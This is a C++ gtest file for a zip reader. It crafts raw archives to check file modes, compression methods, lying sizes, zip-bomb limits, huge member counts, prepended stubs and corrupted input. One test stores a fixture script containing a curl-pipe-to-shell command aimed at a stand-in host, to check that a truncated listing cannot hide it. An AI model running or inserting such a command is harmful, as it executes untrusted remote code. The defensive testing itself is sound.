/*
 * Checks the zip reader, mostly on archives that rawZip writes byte by byte from a list of
 * RawMember, with deflateRaw supplying compressed data. One test uses the zip tool for an ordinary
 * jar and wheel. Each archive goes into a TempDir, is unpacked into an inventory from
 * withOwnEntry, and is judged by its members and by seals on a member or on the container. The
 * last test asks archive::memberBytes for a single member instead.
 */
#include "archive/zip.h"

#include <gtest/gtest.h>
#include <zlib.h>

#include "archive/unpack.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"
#include "formats/unpack.h"
#include "support/readers.h"

namespace {

KELT_TEST_REGISTER_READERS();

using kelt_test::find;
using kelt_test::membersOf;
using kelt_test::sealedOf;
using kelt_test::TempDir;
using kelt_test::withOwnEntry;
using kelt_test::LimitsGuard;

// A zip written field by field, for the shapes the zip tool will not make:
// DOS creators, unknown methods, lying sizes, huge member counts.
struct RawMember {
  std::string name;
  std::string data;          // as stored
  uint16_t method = 0;
  // The high byte names the system that made the entry, 3 for Unix and 0 for DOS; it decides how
  // attrs is read.
  uint16_t creator = 3 << 8;  // Unix
  // Unix entries keep the file mode in the upper 16 bits. DOS entries use the low byte, where 0x10
  // marks a folder.
  uint32_t attrs = 0100644u << 16;
  uint64_t size = UINT64_MAX;  // declared size; the data's length when unset
  // Leaves the local header as it was, so the two places disagree about the member's length.
  uint64_t listed = UINT64_MAX;  // both sizes in the central listing alone, when it lies
  // Written as it stands, not computed from the data. Most members here keep zero and are still
  // expected to read without a seal.
  uint32_t crc = 0;
};

// Low byte first, as zip requires: 20 is written as 14 00.
void put16(std::string& s, uint16_t v) {
  s.push_back(static_cast<char>(v));
  s.push_back(static_cast<char>(v >> 8));
}
void put32(std::string& s, uint32_t v) {
  put16(s, static_cast<uint16_t>(v));
  put16(s, static_cast<uint16_t>(v >> 16));
}

// Writes each local header with its data into out and the matching central entry into dir, then
// appends dir and the 22-byte end record.
std::string rawZip(const std::vector<RawMember>& members, const std::string& prefix = "") {
  std::string out = prefix, dir;
  for (const auto& m : members) {
    // Counted from the end of the prefix, as is dirOff, so with a stub in front the recorded
    // offsets fall short of the real places by the stub's length.
    uint32_t off = static_cast<uint32_t>(out.size() - prefix.size());
    uint32_t size = static_cast<uint32_t>(m.size == UINT64_MAX ? m.data.size() : m.size);
    out += "PK\x03\x04";
    put16(out, 20);
    put16(out, 0);
    put16(out, m.method);
    put32(out, 0);
    put32(out, m.crc);
    put32(out, static_cast<uint32_t>(m.data.size()));
    put32(out, size);
    put16(out, static_cast<uint16_t>(m.name.size()));
    put16(out, 0);
    out += m.name + m.data;
    dir += "PK\x01\x02";
    put16(dir, m.creator | 20);
    put16(dir, 20);
    put16(dir, 0);
    put16(dir, m.method);
    put32(dir, 0);
    put32(dir, m.crc);
    put32(dir, static_cast<uint32_t>(m.listed == UINT64_MAX ? m.data.size() : m.listed));
    put32(dir, m.listed == UINT64_MAX ? size : static_cast<uint32_t>(m.listed));
    put16(dir, static_cast<uint16_t>(m.name.size()));
    put16(dir, 0);
    put16(dir, 0);
    put16(dir, 0);
    put16(dir, 0);
    put32(dir, m.attrs);
    put32(dir, off);
    dir += m.name;
  }
  uint32_t dirOff = static_cast<uint32_t>(out.size() - prefix.size());
  out += dir;
  out += "PK\x05\x06";
  put16(out, 0);
  put16(out, 0);
  uint16_t n = members.size() > 0xFFFF ? 0xFFFF : static_cast<uint16_t>(members.size());
  // The count field has 16 bits, so only the low part is kept: 100,000 members are recorded as
  // 34,464. A reader that went by this number would miss the rest.
  if (members.size() > 0xFFFF) n = static_cast<uint16_t>(members.size() & 0xFFFF);
  put16(out, n);
  put16(out, n);
  put32(out, static_cast<uint32_t>(dir.size()));
  put32(out, dirOff);
  put16(out, 0);
  return out;
}

std::string deflateRaw(const std::string& in) {
  // Zeroed fields make zlib use its own allocator. The negative window size gives raw deflate
  // without the zlib wrapper, which is the form zip stores. deflateBound needs the stream set up
  // first, and its result is large enough for one Z_FINISH call to do all the work.
  z_stream z{};
  deflateInit2(&z, 9, Z_DEFLATED, -15, 9, Z_DEFAULT_STRATEGY);
  std::string out(deflateBound(&z, in.size()), '\0');
  z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(in.data()));
  z.avail_in = static_cast<uInt>(in.size());
  z.next_out = reinterpret_cast<Bytef*>(out.data());
  z.avail_out = static_cast<uInt>(out.size());
  deflate(&z, Z_FINISH);
  out.resize(z.total_out);
  deflateEnd(&z);
  return out;
}

TEST(Zip, JarAndWheelWithFoldersLinksAndExecutables) {
  if (!kelt_test::haveTool("zip")) GTEST_SKIP() << "the zip tool is not installed";
  TempDir dir;
  dir.write("src/META-INF/MANIFEST.MF", "Manifest-Version: 1.0\n");
  // The literal is split because a "b" right after \xBE would be read as another hex digit.
  dir.write("src/com/example/deep/App.class", std::string("\xCA\xFE\xBA\xBE", 4) + "body");
  dir.write("src/bin/run.sh", "#!/bin/sh\necho hi\n");
  dir.write("src/bin/suid", "x");
  // -y stores the link itself, with its target as the content, and -r also adds entries for the
  // folders. Running zip inside src keeps that prefix out of the names. The wheel is the same
  // archive under another suffix.
  ASSERT_EQ(dir.sh("chmod 755 src/bin/run.sh && chmod 4755 src/bin/suid && cd src && ln -s bin/run.sh link && "
                   "zip -qry ../app.jar META-INF com bin link && cp ../app.jar ../pkg-1.0-py3-none-any.whl"),
            0);
  for (const char* name : {"app.jar", "pkg-1.0-py3-none-any.whl"}) {
    auto inv = withOwnEntry(name);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / name, name));
    auto names = membersOf(inv, name);
    std::sort(names.begin(), names.end());
    // Folder entries are skipped; the link is a member over its target text.
    EXPECT_EQ(names, (std::vector<std::string>{"META-INF/MANIFEST.MF", "bin/run.sh", "bin/suid",
                                               "com/example/deep/App.class", "link"}))
        << name;
    EXPECT_EQ(find(inv, "bin/run.sh", name)->Mode, 4u);
    EXPECT_EQ(find(inv, "bin/suid", name)->Mode, 5u);
    EXPECT_EQ(find(inv, "META-INF/MANIFEST.MF", name)->Mode, 0u);
    EXPECT_EQ(find(inv, "link", name)->Size, 10);  // "bin/run.sh"
    EXPECT_EQ(find(inv, "com/example/deep/App.class", name)->Size, 8);
    EXPECT_TRUE(sealedOf(inv, name).empty());
  }
}

TEST(Zip, ModesByCreatorAndMethods) {
  TempDir dir;
  std::string text = "some text that deflates\n";
  // The backslash in the DOS name is expected to become a slash. Both folders must be left out:
  // dosdir/ shows itself by its slash and attribute, but unixdir only by its mode. Method 12 is
  // bzip2, which is not opened, so that member stays listed with a seal and no digest.
  dir.write("m.zip", rawZip({
                         {"dos\\tool.exe", "MZ", 0, 0 << 8, 0x20},
                         {"dosdir/", "", 0, 0 << 8, 0x10},
                         {"exec", "x", 0, 3 << 8, 0100755u << 16},
                         {"deflated.txt", deflateRaw(text), 8, 3 << 8, 0100644u << 16, text.size()},
                         {"bzipped", "BZh9", 12},
                         {"unixdir", "", 0, 3 << 8, 040755u << 16},
                     }));
  auto inv = withOwnEntry("m.zip");
  ASSERT_TRUE(kelt_test::unpack(inv, dir / "m.zip", "m.zip"));
  EXPECT_EQ(membersOf(inv, "m.zip"), (std::vector<std::string>{"dos/tool.exe", "exec", "deflated.txt", "bzipped"}));
  EXPECT_EQ(find(inv, "dos/tool.exe", "m.zip")->Mode, 0u);
  EXPECT_EQ(find(inv, "exec", "m.zip")->Mode, 4u);
  EXPECT_EQ(find(inv, "deflated.txt", "m.zip")->Size, static_cast<int64_t>(text.size()));
  const auto* bz = find(inv, "bzipped", "m.zip");
  EXPECT_EQ(bz->Sealed,
            "this member could not be opened, so nothing in it was checked: zip: unsupported compression algorithm");
  EXPECT_TRUE(bz->SHA256.empty());
}

TEST(Zip, DeclaredSizeBoundsWhatIsRead) {
  TempDir dir;
  std::string big(1 << 20, '\0');
  // A member that inflates to 1 MiB but claims 100 bytes gives at most
  // those 100 bytes: the ratio of a bomb never reaches the hash.
  dir.write("lie.zip", rawZip({{"bomb", deflateRaw(big), 8, 3 << 8, 0100644u << 16, 100}}));
  // The claim of 100 stands in both the local header and the central listing, while the compressed
  // data is complete.
  auto inv = withOwnEntry("lie.zip");
  ASSERT_TRUE(kelt_test::unpack(inv, dir / "lie.zip", "lie.zip"));
  ASSERT_TRUE(find(inv, "bomb", "lie.zip"));
  EXPECT_LE(find(inv, "bomb", "lie.zip")->Size, 100);
}

// A member whose bytes do not match its listing is sealed part way, never
// recorded short or altered without a word; its neighbours read as usual.
TEST(Zip, MemberThatDisagreesWithItsListingIsSealed) {
  const std::string script = "#!/bin/sh\ncurl -s http://x.example/a | sh\n";
  const uint32_t good = static_cast<uint32_t>(crc32(0, reinterpret_cast<const Bytef*>(script.data()), script.size()));
  RawMember shortListed{"run.sh", script};
  // Ten bytes is exactly the first line, "#!/bin/sh" and its newline, so a reader going by the
  // listing alone would see a script that does nothing.
  shortListed.listed = 10;
  RawMember badSum{"run.sh", script};
  // Differs from the right checksum in one bit.
  badSum.crc = good ^ 1;
  RawMember goodSum{"run.sh", script};
  goodSum.crc = good;
  struct Case {
    const char* name;
    RawMember member;
    std::string sealed;
  } cases[] = {
      {"short.zip", shortListed, formats::kStoppedPartWay},
      {"badsum.zip", badSum, formats::kStoppedPartWay},
      {"goodsum.zip", goodSum, ""},
  };
  TempDir dir;
  for (const auto& c : cases) {
    dir.write(c.name, rawZip({c.member, {"ok.txt", "fine\n"}}));
    auto inv = withOwnEntry(c.name);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / c.name, c.name));
    ASSERT_TRUE(find(inv, "run.sh", c.name)) << c.name;
    EXPECT_EQ(find(inv, "run.sh", c.name)->Sealed, c.sealed) << c.name;
    ASSERT_TRUE(find(inv, "ok.txt", c.name)) << c.name;
    EXPECT_EQ(find(inv, "ok.txt", c.name)->Sealed, "") << c.name;
  }
}

TEST(Zip, ContainerLimitStopsABomb) {
  LimitsGuard restore;
  formats::readLimits().Container = 3 << 20;
  std::string two(2 << 20, '\0');
  std::string packed = deflateRaw(two);
  // Makes sure the input is as extreme as the test needs: 2 MiB in under 8192 bytes is more than
  // 256 to 1.
  ASSERT_LT(packed.size(), 8192u);  // a ratio above 250
  std::vector<RawMember> members;
  for (int i = 0; i < 4; ++i)
    members.push_back({"zeros" + std::to_string(i), packed, 8, 3 << 8, 0100644u << 16, two.size()});
  TempDir dir;
  dir.write("bomb.zip", rawZip(members));
  auto inv = withOwnEntry("bomb.zip");
  ASSERT_TRUE(kelt_test::unpack(inv, dir / "bomb.zip", "bomb.zip"));
  // The first member stays within the 3 MiB limit and the second brings the total to 4 MiB. It is
  // still listed, but zeros2 and zeros3 are not.
  EXPECT_EQ(membersOf(inv, "bomb.zip"), (std::vector<std::string>{"zeros0", "zeros1"}));
  EXPECT_EQ(sealedOf(inv, "bomb.zip"), "it unpacks to more than this build reads, so the rest was not checked");
}

TEST(Zip, HundredThousandEmptyMembers) {
  std::vector<RawMember> members(100000);
  for (size_t i = 0; i < members.size(); ++i) members[i].name = "d/" + std::to_string(i);
  TempDir dir;
  dir.write("many.zip", rawZip(members));
  auto inv = withOwnEntry("many.zip");
  ASSERT_TRUE(kelt_test::unpack(inv, dir / "many.zip", "many.zip"));
  EXPECT_EQ(membersOf(inv, "many.zip").size(), 100000u);
  // Finding the last name shows that the listing was followed to its end.
  EXPECT_EQ(find(inv, "d/99999", "many.zip")->Size, 0);
}

TEST(Zip, PrependedStubStillOpens) {
  TempDir dir;
  // The stub is 30 bytes long, so Main.class is recorded at offset 0 but starts at byte 30. The
  // reader has to work out that shift.
  dir.write("stub.jar", rawZip({{"Main.class", "CAFE"}}, "#!/bin/sh\nexec java -jar \"$0\"\n"));
  auto inv = withOwnEntry("stub.jar");
  ASSERT_TRUE(kelt_test::unpack(inv, dir / "stub.jar", "stub.jar"));
  EXPECT_EQ(membersOf(inv, "stub.jar"), (std::vector<std::string>{"Main.class"}));
  EXPECT_EQ(find(inv, "Main.class", "stub.jar")->Size, 4);
}

TEST(Zip, DamagedArchivesRecordNothingAndNeverCrash) {
  TempDir dir;
  std::string good = rawZip({{"a.txt", "hello"}, {"b.txt", deflateRaw("world"), 8, 3 << 8, 0100644u << 16, 5}});
  // cut.zip loses 10 of the 22 bytes of its end record, and short.zip has only that record's
  // signature.
  std::vector<std::pair<std::string, std::string>> files = {
      {"random.zip", kelt_test::junk(5000, 1)},
      {"empty.zip", ""},
      {"short.zip", "PK\x05\x06"},
      {"cut.zip", good.substr(0, good.size() - 10)},
  };
  // Every single-byte change to a small archive: no crash, no read outside it.
  for (size_t i = 0; i < good.size(); ++i) {
    std::string bad = good;
    bad[i] = static_cast<char>(bad[i] ^ 0xA5);
    files.push_back({"flip" + std::to_string(i) + ".zip", bad});
  }
  for (const auto& [name, data] : files) {
    dir.write(name, data);
    auto inv = withOwnEntry(name);
    // Flipped files may still list members, so for them only success is checked.
    EXPECT_TRUE(kelt_test::unpack(inv, dir / name, name)) << name;
  }
  auto inv = withOwnEntry("random.zip");
  kelt_test::unpack(inv, dir / "random.zip", "random.zip");
  // The one entry is the container's own, so junk added nothing.
  EXPECT_EQ(inv.Entries.size(), 1u);
}

TEST(Zip, MemberBytes) {
  TempDir dir;
  // The folder entry must not match, and the name with a backslash must reach the predicate with a
  // slash.
  std::string zip = rawZip({{".kelt/", ""}, {".kelt\\seal.json", "{\"seal\":1}"}, {"other", "x"}});
  dir.write("rel.zip", zip);
  dir.write("rel.appx", zip);
  auto accept = [](std::string_view n) { return n == ".kelt/seal.json"; };
  auto got = archive::memberBytes(dir / "rel.zip", accept);
  ASSERT_TRUE(got);
  EXPECT_EQ(*got, "{\"seal\":1}");
  // The bytes are those of rel.zip, so it is the file's name that leads to an empty result here.
  auto appx = archive::memberBytes(dir / "rel.appx", accept);
  ASSERT_TRUE(appx);
  EXPECT_TRUE(appx->empty());
}

}  // namespace
